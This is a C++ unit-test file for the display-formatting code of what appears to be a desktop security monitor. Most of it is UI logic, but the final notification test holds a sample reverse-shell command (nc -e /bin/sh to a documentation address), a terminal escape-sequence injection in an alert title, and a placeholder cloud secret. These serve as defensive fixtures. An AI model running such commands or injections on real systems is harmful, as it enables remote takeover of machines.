// SPDX-License-Identifier: MIT
#include "ViewFormat.h"

#include <QTimeZone>

#include <gtest/gtest.h>

namespace view = tarnwick::view;
using tarnwick::GuardConfig;
using tarnwick::Severity;
using tarnwick::Source;
using tarnwick::EngineState;

// hhmm always gives a zero-padded 24-hour HH:MM and drops seconds, so 14:05:59 reads 14:05.
// dialogStamp appends a middle dot and day/month without padding. The last case converts 23:59 UTC
// to a +7200 offset, giving 01:59 on 2/5. Both functions therefore read the clock and date in the
// timestamp's own zone, not in UTC.
TEST(ViewFormatClock, HourAndMinutePaddedOn24HourClock)
{
    // The first three cases share this day, so only the time part varies between them.
    const QDate day(2026, 3, 3);
    const struct {
        QDateTime ts;
        const char* hhmm;
        const char* stamp;
    } cases[] = {
        {QDateTime(day, QTime(9, 7)), "09:07", "09:07 \u00B7 3/3"},
        {QDateTime(day, QTime(0, 0)), "00:00", "00:00 \u00B7 3/3"},
        {QDateTime(day, QTime(14, 5, 59)), "14:05", "14:05 \u00B7 3/3"},
        {QDateTime(QDate(2026, 12, 25), QTime(9, 30)), "09:30", "09:30 \u00B7 25/12"},
        // 23:59 UTC seen on a clock two hours ahead.
        {QDateTime(QDate(2026, 5, 1), QTime(23, 59), QTimeZone::utc()).toTimeZone(QTimeZone(7200)), "01:59",
         "01:59 \u00B7 2/5"},
    };
    // Each case checks both formatters on the same timestamp, so the stamp's time part must always
    // agree with hhmm.
    for (const auto& c : cases) {
        EXPECT_EQ(view::hhmm(c.ts), QString::fromUtf8(c.hhmm));
        EXPECT_EQ(view::dialogStamp(c.ts), QString::fromUtf8(c.stamp));
    }
}

// sizeText shows bytes below 1024 and whole KB from 1024 up, rounding half up: 1535/1024 is about
// 1.499 and gives 1, 1536 is 1.5 and gives 2, 2560 is 2.5 and gives 3. From 1048576 it shows MB
// with one decimal. 1048575 gives "1024 KB", so the unit follows the raw byte count and not the
// rounded value. 1048576*10-1 rounds up to "10.0 MB", and 5 GiB stays in MB because no larger unit
// exists.
TEST(ViewFormatSize, BytesKilobytesMegabytesRoundHalfUp)
{
    const struct {
        qint64 n;
        const char* text;
    } cases[] = {
        {0, "0 B"},           {1023, "1023 B"},       {1024, "1 KB"},          {1535, "1 KB"},
        {1536, "2 KB"},       {2560, "3 KB"},         {1048575, "1024 KB"},    {1048576, "1.0 MB"},
        {1310720, "1.3 MB"},  {1572864, "1.5 MB"},    {1101005, "1.1 MB"},     {1153434, "1.1 MB"},
        {1153434 + 1, "1.1 MB"}, {1048576 * 10 - 1, "10.0 MB"}, {5LL << 30, "5120.0 MB"},
    };
    // Streaming the byte count names the failing input in the test output.
    for (const auto& c : cases)
        EXPECT_EQ(view::sizeText(c.n), QString::fromUtf8(c.text)) << c.n;
}

// Every one of the five severities maps to an upper-case label and a tone name, with each level
// getting its own tone.
TEST(ViewFormatSeverity, LabelsAndTones)
{
    const struct {
        Severity s;
        const char* label;
        const char* tone;
    } cases[] = {
        {Severity::critical, "CRITICAL", "red"}, {Severity::high, "HIGH", "orange"}, {Severity::medium, "MEDIUM", "amber"},
        {Severity::low, "LOW", "blue"},          {Severity::info, "INFO", "grey"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(view::severityLabel(c.s), QString::fromUtf8(c.label));
        EXPECT_EQ(view::severityTone(c.s), QString::fromUtf8(c.tone));
    }
}

// Each source maps to an icon name and a name key. The keys are capitalised words, except DNS,
// which is all upper case.
TEST(ViewFormatSource, IconsAndNameKeys)
{
    const struct {
        Source s;
        const char* icon;
        const char* key;
    } cases[] = {
        {Source::network, "lan", "Network"},      {Source::process, "memory", "Process"},
        {Source::persistence, "anchor", "Persistence"}, {Source::files, "folder", "Files"},
        {Source::dns, "travel_explore", "DNS"},   {Source::system, "shield", "System"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(view::sourceIcon(c.s), QString::fromUtf8(c.icon));
        EXPECT_EQ(view::sourceKey(c.s), QString::fromUtf8(c.key));
    }
}

// The order of the cases shows the order of the checks. A stopped engine reads as offline even
// with a critical finding. When running, critical and high give threat in red or orange, medium
// gives watch in amber, and low, info or no finding give protectedState in green.
TEST(ViewFormatHero, StateTestedInOrder)
{
    using K = view::HeroKind;
    const struct {
        std::optional<Severity> worst;
        bool running;
        K kind;
        const char* tone;
        const char* title;
    } cases[] = {
        {Severity::critical, false, K::offline, "textFaint", "engine_offline"},
        {std::nullopt, false, K::offline, "textFaint", "engine_offline"},
        {Severity::critical, true, K::threat, "red", "threat_detected"},
        {Severity::high, true, K::threat, "orange", "threat_detected"},
        {Severity::medium, true, K::watch, "amber", "worth_a_look"},
        {Severity::low, true, K::protectedState, "green", "protected"},
        {Severity::info, true, K::protectedState, "green", "protected"},
        {std::nullopt, true, K::protectedState, "green", "protected"},
    };
    for (const auto& c : cases) {
        // The third argument is false here, which keeps the English subtitles checked in the next
        // test.
        const view::HeroLook look = view::heroLook(c.worst, c.running, false);
        EXPECT_EQ(look.kind, c.kind);
        EXPECT_EQ(look.tone, QString::fromUtf8(c.tone));
        EXPECT_EQ(look.titleKey, QString::fromUtf8(c.title));
    }
}

// Even when the third argument selects Turkish, the threat subtitle keeps the English upper-case
// severity label. The medium subtitle names no label at all, and the offline subtitle is
// translated whole.
TEST(ViewFormatHero, ThreatLineKeepsEnglishLabelInTurkish)
{
    EXPECT_EQ(view::heroLook(Severity::high, true, false).subtitle,
              QStringLiteral("HIGH finding in the last 30 minutes. Review the feed."));
    EXPECT_EQ(view::heroLook(Severity::critical, true, true).subtitle,
              QStringLiteral("CRITICAL bulgu son 30 dakikada. Akışı incele."));
    EXPECT_EQ(view::heroLook(Severity::medium, true, false).subtitle,
              QStringLiteral("A medium finding recently. No active threat."));
    EXPECT_EQ(view::heroLook(std::nullopt, false, true).subtitle,
              QStringLiteral("Devam etmek için korumayı başlat."));
}

// The overload used here takes the engine state, the path that was looked at and a note.
// notInstalled wins over a critical finding, and its subtitle names that path. With a stopped
// engine, a non-empty note replaces the default subtitle. When the tray tooltip is alerting, it
// only tells whether protection is on (running) or off (every other state).
TEST(ViewFormatStatus, TopBarHeroAndTrayTellTheSameEngineState)
{
    using K = view::HeroKind;
    // This path appears only in the notInstalled subtitle and must match the text in that case.
    const QString lookedAt = QStringLiteral("/usr/bin/Tarnwick_engine");
    const struct {
        EngineState state;
        std::optional<Severity> worst;
        // An empty note, written {}, means there is no message and the state's default subtitle is
        // used.
        QString note;
        const char* statusKey;
        K kind;
        QString subtitle;
        const char* tip;
        const char* alertingTip;
    } cases[] = {
        {EngineState::notInstalled, Severity::critical, {}, "engine_not_installed", K::notInstalled,
         QStringLiteral("No engine at /usr/bin/Tarnwick_engine."), "Tarnwick \u2014 protection off \u00B7 engine not installed",
         "Tarnwick \u2014 THREAT DETECTED \u00B7 protection off"},
        {EngineState::stopped, std::nullopt, {}, "engine_offline", K::offline,
         QStringLiteral("Start protection to resume."), "Tarnwick \u2014 protection off", "Tarnwick \u2014 THREAT DETECTED \u00B7 protection off"},
        {EngineState::stopped, std::nullopt, QStringLiteral("Could not start: the permission prompt was closed."),
         "engine_offline", K::offline, QStringLiteral("Could not start: the permission prompt was closed."),
         "Tarnwick \u2014 protection off", "Tarnwick \u2014 THREAT DETECTED \u00B7 protection off"},
        {EngineState::starting, std::nullopt, {}, "engine_starting_short", K::starting,
         QStringLiteral("Waiting for the engine to start."), "Tarnwick \u2014 protection off \u00B7 starting\u2026",
         "Tarnwick \u2014 THREAT DETECTED \u00B7 protection off"},
        {EngineState::running, std::nullopt, {}, "engine_running", K::protectedState,
         QStringLiteral("All sentinels patrolling. Nothing suspicious."), "Tarnwick \u2014 protected",
         "Tarnwick \u2014 THREAT DETECTED \u00B7 protection on"},
        {EngineState::running, Severity::high, {}, "engine_running", K::threat,
         QStringLiteral("HIGH finding in the last 30 minutes. Review the feed."), "Tarnwick \u2014 protected",
         "Tarnwick \u2014 THREAT DETECTED \u00B7 protection on"},
    };
    for (const auto& c : cases) {
        const view::HeroLook look = view::heroLook(c.worst, c.state, lookedAt, c.note, false);
        // engineStatusKey depends only on the state. Starting uses the short key, and running
        // keeps engine_running even when there is a high finding.
        EXPECT_EQ(view::engineStatusKey(c.state), QLatin1String(c.statusKey)) << c.statusKey;
        EXPECT_EQ(look.kind, c.kind) << c.statusKey;
        EXPECT_EQ(look.subtitle, c.subtitle) << c.statusKey;
        EXPECT_EQ(view::trayToolTip(c.state, false), QString::fromUtf8(c.tip)) << c.statusKey;
        EXPECT_EQ(view::trayToolTip(c.state, true), QString::fromUtf8(c.alertingTip)) << c.statusKey;
    }
}

// Whenever the second argument is true, trayLook is threat. Otherwise only running reads as
// protected and the other three states read as off. In trayActions, the first flag is set only for
// notInstalled and stopped, and the second only for running. Starting offers neither.
TEST(ViewFormatStatus, TrayHasThreeLooksAndOffersOnlyTheActionThatApplies)
{
    using T = view::TrayLook;
    const struct {
        EngineState state;
        T look;
        T alertingLook;
        // The two booleans compare as one value, so the order of the pair matters.
        view::TrayActions actions;
    } cases[] = {
        {EngineState::notInstalled, T::off, T::threat, {true, false}},
        {EngineState::stopped, T::off, T::threat, {true, false}},
        {EngineState::starting, T::off, T::threat, {false, false}},
        {EngineState::running, T::protectedState, T::threat, {false, true}},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(view::trayLook(c.state, false), c.look) << int(c.state);
        EXPECT_EQ(view::trayLook(c.state, true), c.alertingLook) << int(c.state);
        EXPECT_EQ(view::trayActions(c.state), c.actions) << int(c.state);
    }
}

// riskTone bands are green below 15 (negative values included), amber for 15 to 39, orange for 40
// to 69, and red from 70 up. Each case sits on one side of a boundary.
TEST(ViewFormatRisk, Bands)
{
    const struct {
        qint64 risk;
        const char* tone;
    } cases[] = {{-5, "green"},  {14, "green"},  {15, "amber"}, {39, "amber"},
                 {40, "orange"}, {69, "orange"}, {70, "red"},   {1000, "red"}};
    for (const auto& c : cases)
        EXPECT_EQ(view::riskTone(c.risk), QString::fromUtf8(c.tone)) << c.risk;
}

TEST(ViewFormatCaption, LanguageIndependentUpperCase)
{
    EXPECT_EQ(view::caption(QStringLiteral("Çalışma süresi")), QStringLiteral("ÇALIŞMA SÜRESI"));
    EXPECT_EQ(view::caption(QStringLiteral("İzlenen bağlantı")), QStringLiteral("İZLENEN BAĞLANTI"));
    EXPECT_EQ(view::caption(QStringLiteral("Auto-response")), QStringLiteral("AUTO-RESPONSE"));
}

namespace {

// Both ends are inclusive, so range(1, 5) holds 1 to 5. A start above the end gives an empty list.
QList<int> range(int from, int to)
{
    QList<int> r;
    for (int i = from; i <= to; ++i)
        r.append(i);
    return r;
}

} // namespace

// settingsRows lists the visible row numbers in ascending order. Row 7 needs game mode. Enterprise
// swaps row 5 for row 6 and shows rows 8 to 24 but not row 7. Auto-response adds rows 11 to 16,
// and auto-kill on top of that adds row 17.
TEST(ViewFormatSettingsRows, FollowIntensityGameModeAndAutoResponse)
{
    const GuardConfig monitor; // auto-response off: reads as Monitor
    // The copy differs from monitor in one flag, so its expected rows differ only in row 7.
    GuardConfig monitorNoGame = monitor;
    monitorNoGame.gameModeEnabled = false;
    // withIntensity returns a new config set to the named preset and leaves the default config
    // unchanged.
    const GuardConfig enterprise = GuardConfig().withIntensity(QStringLiteral("Enterprise"));
    GuardConfig autoOn = monitor;
    autoOn.autoResponseEnabled = true;
    // Keeping the kill flag off here isolates rows 11 to 16 from row 17, which the next config
    // adds.
    autoOn.autoKillOnCritical = false;
    GuardConfig autoKill = autoOn;
    autoKill.autoKillOnCritical = true;

    const struct {
        const char* name;
        GuardConfig config;
        QList<int> rows;
    } cases[] = {
        {"monitor, game on", monitor, range(1, 5) + range(7, 10) + range(18, 24)},
        {"monitor, game off", monitorNoGame, range(1, 5) + range(8, 10) + range(18, 24)},
        {"enterprise", enterprise, range(1, 4) + QList<int>{6} + range(8, 24)},
        {"auto-response on", autoOn, range(1, 5) + range(7, 16) + range(18, 24)},
        {"auto-response and kill", autoKill, range(1, 5) + range(7, 24)},
    };
    for (const auto& c : cases)
        EXPECT_EQ(view::settingsRows(c.config), c.rows) << c.name;
}

// The intensity name is derived from the settings values, not stored. Any change that leaves the
// preset values makes the config stop reading as Enterprise, and the row set changes with it.
TEST(ViewFormatSettingsRows, EnterpriseReachedByFlagsKeepsGameMode)
{
    GuardConfig enterprise = GuardConfig().withIntensity(QStringLiteral("Enterprise"));
    ASSERT_EQ(enterprise.intensity(), QStringLiteral("Enterprise"));
    EXPECT_FALSE(view::settingsRowShown(5, enterprise));
    EXPECT_TRUE(view::settingsRowShown(6, enterprise));

    // One step of the burst stepper leaves the preset: game mode comes back.
    GuardConfig stepped = enterprise;
    // One step up within 10 to 200 in steps of 5 is enough to move the burst count off the
    // preset's value.
    stepped.ransomwareBurstCount = view::stepperNext(enterprise.ransomwareBurstCount, 10, 200, 5, true);
    ASSERT_NE(stepped.intensity(), QStringLiteral("Enterprise"));
    EXPECT_TRUE(view::settingsRowShown(5, stepped));
    EXPECT_FALSE(view::settingsRowShown(6, stepped));
    // Once the config is out of the preset, row 7 follows the game-mode flag again.
    EXPECT_EQ(view::settingsRowShown(7, stepped), stepped.gameModeEnabled);
}

// stepperNext moves by one step and clamps the result to [min, max], so 198 + 5 gives 200. A value
// already outside the range goes to the nearest bound whatever the direction: 5 gives 10 both
// ways, and 300 gives 200 both ways. The qint64 extremes check that stepping past them does not
// wrap around.
TEST(ViewFormatStepper, ClampsToBoundsAndPullsOutsideValuesIn)
{
    const struct {
        qint64 value, min, max, step;
        bool up;
        qint64 next;
    } cases[] = {
        {20, 10, 200, 5, true, 25},   {20, 10, 200, 5, false, 15}, {10, 10, 200, 5, false, 10},
        {200, 10, 200, 5, true, 200}, {198, 10, 200, 5, true, 200}, {5, 10, 200, 5, true, 10},
        {5, 10, 200, 5, false, 10},   {300, 10, 200, 5, true, 200}, {300, 10, 200, 5, false, 200},
        {60, 3, 60, 1, true, 60},     {3, 3, 60, 1, false, 3},
        {std::numeric_limits<qint64>::max(), 3, 60, 1, true, 60},
        {std::numeric_limits<qint64>::min(), 3, 60, 1, false, 3},
    };
    for (const auto& c : cases)
        EXPECT_EQ(view::stepperNext(c.value, c.min, c.max, c.step, c.up), c.next) << c.value << (c.up ? " +" : " -");
}

// gameListAdd trims and lower-cases the typed name. It returns nullopt when the result is empty or
// already equals a stored entry exactly. Stored entries are not normalised: "GTA5.exe" does not
// match "gta5.exe", so the new entry is appended. "DOOM.EXE" does match the stored "doom.exe".
TEST(ViewFormatGameList, AddNormalisesAndSkipsDuplicates)
{
    const QStringList stored{QStringLiteral("GTA5.exe"), QStringLiteral("doom.exe")};
    const struct {
        const char* typed;
        std::optional<QStringList> result;
    } cases[] = {
        {" GTA5.EXE ", stored + QStringList{QStringLiteral("gta5.exe")}},
        {"doom.exe", std::nullopt},
        {"DOOM.EXE", std::nullopt},
        {"   ", std::nullopt},
        {"", std::nullopt},
        {"Game", stored + QStringList{QStringLiteral("game")}},
    };
    for (const auto& c : cases)
        EXPECT_EQ(view::gameListAdd(stored, QString::fromUtf8(c.typed)), c.result) << c.typed;

    // gameNameSubmittable only needs one non-whitespace character. Tabs count as whitespace.
    EXPECT_FALSE(view::gameNameSubmittable(QStringLiteral(" \t ")));
    EXPECT_TRUE(view::gameNameSubmittable(QStringLiteral(" a ")));
}

// gameListRemove drops every exact, case-sensitive match and keeps the rest in order, so "A"
// stays. If nothing matches, the list comes back unchanged.
TEST(ViewFormatGameList, RemoveDropsEveryEqualEntryKeepingOrder)
{
    const QStringList stored{QStringLiteral("a"), QStringLiteral("b"), QStringLiteral("a"), QStringLiteral("A")};
    EXPECT_EQ(view::gameListRemove(stored, QStringLiteral("a")), (QStringList{QStringLiteral("b"), QStringLiteral("A")}));
    EXPECT_EQ(view::gameListRemove(stored, QStringLiteral("zz")), stored);
}

// topicFollow returns the new field text, or nullopt to leave the field alone. Equal text never
// changes anything. An empty field is always refilled. Otherwise an untouched field follows the
// topic, even when the topic is empty, while a field the user placed the cursor in is kept.
TEST(ViewFormatTopic, FollowRules)
{
    const struct {
        const char* name;
        const char* topic;
        const char* field;
        bool userPlaced;
        std::optional<QString> result;
    } cases[] = {
        {"first refresh fills untouched field", "alerts", "", false, QStringLiteral("alerts")},
        {"untouched field follows any change", "b", "a", false, QStringLiteral("b")},
        {"untouched field follows to empty", "", "a", false, QStringLiteral("")},
        {"user cursor keeps trailing space", "abc", "abc ", true, std::nullopt},
        {"user cursor stops overwrites", "old", "new", true, std::nullopt},
        {"empty field refilled even after the user was there", "abc", "", true, QStringLiteral("abc")},
        {"same text: nothing", "abc", "abc", false, std::nullopt},
        {"both empty: nothing", "", "", true, std::nullopt},
    };
    for (const auto& c : cases)
        EXPECT_EQ(view::topicFollow(QString::fromUtf8(c.topic), QString::fromUtf8(c.field), c.userPlaced), c.result)
            << c.name;
    // topicStored trims spaces and tabs at both ends and keeps inner spaces.
    EXPECT_EQ(view::topicStored(QStringLiteral("  my topic \t")), QStringLiteral("my topic"));
}

// The arguments are (running, busy). While busy, the text is "Working…" with no icon, the second
// boolean is true and the third is false. When idle, the first boolean is true only if the engine
// is not running, and the third is true.
TEST(ViewFormatTopBar, StatusTextAndEngineButtonStates)
{

    using L = view::EngineButtonLook;
    const QString working = QStringLiteral("Working\u2026");
    EXPECT_EQ(view::engineButtonLook(false, false), (L{QStringLiteral("Start protection"), QStringLiteral("play_arrow"), true, false, true}));
    EXPECT_EQ(view::engineButtonLook(true, false), (L{QStringLiteral("Stop"), QStringLiteral("stop"), false, false, true}));
    EXPECT_EQ(view::engineButtonLook(false, true), (L{working, QString(), true, true, false}));
    EXPECT_EQ(view::engineButtonLook(true, true), (L{working, QString(), false, true, false}));
}

// Tab 0 never shows a badge. Tab 1 always does: it counts connections in a faint tone, but once
// any connection is suspicious it shows the suspicious count in orange. Tab 2 shows a badge only
// when something is quarantined, in orange.
TEST(ViewFormatTabs, Badges)
{
    using B = view::TabBadge;
    const struct {
        int tab;
        qint64 conns, suspicious, quarantine;
        B badge;
    } cases[] = {
        {0, 5, 2, 3, {false, 0, {}}},
        {1, 0, 0, 0, {true, 0, QStringLiteral("textFaint")}},
        {1, 7, 0, 0, {true, 7, QStringLiteral("textFaint")}},
        {1, 7, 1, 0, {true, 1, QStringLiteral("orange")}},
        {2, 0, 0, 0, {false, 0, {}}},
        {2, 0, 0, 2, {true, 2, QStringLiteral("orange")}},
    };
    for (const auto& c : cases)
        EXPECT_EQ(view::tabBadge(c.tab, c.conns, c.suspicious, c.quarantine), c.badge) << c.tab;
}

// Every flag gets a mark; a flagged row is never drawn fainter than an
// unflagged one, and the flags the engine writes each have a legend line.
TEST(ViewFormatConnections, MarkerAndStateTones)
{
    using M = view::ConnMarker;
    // Each case pairs a flag string with the full marker expected for it, compared as one value.
    const struct {
        const char* flag;
        M marker;
    } cases[] = {
        {"tunnel", {"cell_tower", "orange", true, "flag_tunnel"}},
        {"shell", {"terminal", "red", true, "flag_shell"}},
        {"callback", {"phone_callback", "orange", true, "flag_callback"}},
        {"ok", {"circle", "textFaint", false, {}}},
        {"beacon", {"flag", "orange", true, "flag_beacon"}},
        {"unheard-of", {"flag", "orange", true, {}}},
        {"OK", {"flag", "orange", true, {}}},
    };
    // Flag matching is case-sensitive. Only the exact "ok" gives the faint circle and an unflagged
    // row. "OK" and unknown flags fall back to an orange flag icon with no legend key.
    for (const auto& c : cases)
        EXPECT_EQ(view::connMarker(QString::fromUtf8(c.flag)), c.marker) << c.flag;
    // Every flag listed for the legend must map to a non-empty legend key, so no legend line is
    // ever left blank.
    for (const QString& flag : view::legendFlags())
        EXPECT_FALSE(view::connMarker(flag).legendKey.isEmpty()) << flag.toStdString();
    // State matching is exact. Only "ESTABLISHED" is blue, and the lower-case spelling falls back
    // to the faint tone.
    EXPECT_EQ(view::connStateTone(QStringLiteral("ESTABLISHED")), QStringLiteral("blue"));
    EXPECT_EQ(view::connStateTone(QStringLiteral("established")), QStringLiteral("textFaint"));
}

// remoteEndpoint wraps an address that contains a colon in brackets, unless it already starts
// bracketed. IPv4 addresses and host names are left bare, and an empty address still gets ":port".
TEST(ViewFormatConnections, RemoteEndpointBracketsIpv6)
{
    const struct {
        const char* addr;
        qint64 port;
        const char* shown;
    } cases[] = {
        {"203.0.113.7", 443, "203.0.113.7:443"},
        {"2001:db8::17", 443, "[2001:db8::17]:443"},
        {"::ffff:198.51.100.4", 8080, "[::ffff:198.51.100.4]:8080"},
        {"[2001:db8::1]", 22, "[2001:db8::1]:22"},
        {"", 0, ":0"},
        {"example.org", 80, "example.org:80"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(view::remoteEndpoint(QString::fromUtf8(c.addr), c.port), QString::fromUtf8(c.shown)) << c.addr;
}

// headerShowsPid is false when there is no pid, or when the detail already has a "PID: " line with
// the same number. A different number, a lower-case key or an empty value does not count, so the
// header then shows the pid.
TEST(ViewFormatDetail, HeaderNamesPidOnlyWhenTheDetailDoesNot)
{
    const struct {
        bool hasPid;
        qint64 pid;
        const char* detail;
        bool shown;
    } cases[] = {
        {true, 6600, "Process: nc\nPID: 6600\nRemote: 203.0.113.7:4444", false},
        {true, 6600, "PID: 6601", true},
        {true, 0, "Process: nc", true},
        {true, 7, "pid: 7", true},            // not the known key: a paragraph
        {false, 0, "PID: 0", false},
        {true, 7, "PID:", true},              // empty value: a paragraph
    };
    for (const auto& c : cases)
        EXPECT_EQ(view::headerShowsPid(c.hasPid, c.pid, QString::fromUtf8(c.detail)), c.shown) << c.detail;
}

// presetDescKey matches preset names exactly, and anything else, including "monitor" in lower
// case, maps to desc_custom. An empty push state takes its tone from the second argument. "ok"
// gets a green border, and "fail" uses the test_failed key. A push is tappable only when it is not
// sending and not empty with the second argument false.
TEST(ViewFormatSettings, PresetDescriptionsAndPushLooks)
{
    EXPECT_EQ(view::presetDescKey(QStringLiteral("Monitor")), QStringLiteral("desc_monitor"));
    EXPECT_EQ(view::presetDescKey(QStringLiteral("Enterprise")), QStringLiteral("desc_enterprise"));
    EXPECT_EQ(view::presetDescKey(QStringLiteral("Custom")), QStringLiteral("desc_custom"));
    EXPECT_EQ(view::presetDescKey(QStringLiteral("monitor")), QStringLiteral("desc_custom"));

    EXPECT_EQ(view::pushLook(QString(), true).tone, QStringLiteral("text"));
    EXPECT_EQ(view::pushLook(QString(), false).tone, QStringLiteral("textFaint"));
    EXPECT_EQ(view::pushLook(QStringLiteral("ok"), true).borderTone, QStringLiteral("green"));
    EXPECT_EQ(view::pushLook(QStringLiteral("fail"), true).key, QStringLiteral("test_failed"));
    EXPECT_TRUE(view::pushTappable(QStringLiteral("ok"), true));
    EXPECT_FALSE(view::pushTappable(QStringLiteral("sending"), true));
    EXPECT_FALSE(view::pushTappable(QString(), false));
}

// The body's first line is the title with control characters turned into visible escapes. From the
// detail, only Process (relabelled Program) and Action lines are kept. Unkeyed lines such as "fake
// row" are dropped, as are Cmdline, Environment, Path and MITRE fields.
TEST(ViewFormatNotification, BodyIsShortPrivateAndOneLinePerPart)
{
    tarnwick::Alert a;
    a.severity = tarnwick::Severity::critical;
    a.title = QStringLiteral("Reverse shell\x1b]0;pwned\x07");
    a.detail = QStringLiteral("Process: nc\nfake row\nCmdline: nc -e /bin/sh 203.0.113.7 4444\n"
                              "Environment: AWS_SECRET_ACCESS_KEY=abc\nPath: /tmp/nc\n"
                              "Action: Killed process 6600\nMITRE ATT&CK: T1059");
    EXPECT_EQ(view::notificationBody(a),
              QStringLiteral("Reverse shell\\e]0;pwned\\x07\nProgram: nc\nAction: Killed process 6600"));
    // A 200-character process name is cut so that the value is exactly 80 characters ending in an
    // ellipsis. The trailing control character therefore lies beyond the cut.
    a.detail = QStringLiteral("Process: ") + QString(200, QLatin1Char('x')) + QStringLiteral("\u202E");
    const QStringList parts = view::notificationBody(a).split(QLatin1Char('\n'));
    ASSERT_EQ(parts.size(), 2);
    EXPECT_EQ(parts[1].size(), qsizetype(QStringLiteral("Program: ").size() + 80));
    EXPECT_TRUE(parts[1].endsWith(QChar(0x2026)));
    // A detail with no known keys leaves only the escaped title, with no trailing newline.
    a.detail = QStringLiteral("a finding without fields");
    EXPECT_EQ(view::notificationBody(a), QStringLiteral("Reverse shell\\e]0;pwned\\x07"));
    // Each severity maps to its own bundled image resource.
    EXPECT_EQ(view::notificationImage(Severity::critical), QStringLiteral(":/assets/notify_critical.png"));
    EXPECT_EQ(view::notificationImage(Severity::high), QStringLiteral(":/assets/notify_high.png"));
}
